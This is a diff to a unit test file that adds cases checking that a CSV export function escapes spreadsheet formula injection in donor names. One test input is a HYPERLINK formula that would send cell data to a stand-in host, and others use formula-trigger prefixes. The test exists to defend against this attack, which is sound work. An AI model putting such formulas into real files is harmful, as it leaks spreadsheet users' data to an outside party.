@@ -56,6 +56,20 @@ describe('buildOfferingCsv', () => {
     expect(csv).toBe(`${CSV_HEADER}\n01-09-2021,${field},5.0,WeChat`);
   });
 
+  it.each([
+    ['=HYPERLINK("http://x.test/?"&A1,"Click")', `"'=HYPERLINK(""http://x.test/?""&A1,""Click"")"`],
+    ['+1 555 0100', "'+1 555 0100"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1', "'\t=1"],
+    ['\r=1', `"'\r=1"`],
+    ['Anne=Bob', 'Anne=Bob'],
+  ])('writes a name a spreadsheet would run, such as %j, as inert text', (name, field) => {
+    const csv = buildOfferingCsv([pair(name, new Date(2021, 0, 9), -5, 'wechat')], english);
+    // The amount, negative here, and the date stay numbers.
+    expect(csv).toBe(`${CSV_HEADER}\n01-09-2021,${field},-5.0,WeChat`);
+  });
+
   it('writes a missing amount as zero and a missing payment type as an empty field', () => {
     const csv = buildOfferingCsv([pair('A B', new Date(2020, 11, 31), null, null)], english);
     expect(csv).toBe(`${CSV_HEADER}\n12-31-2020,A B,0.0,`);
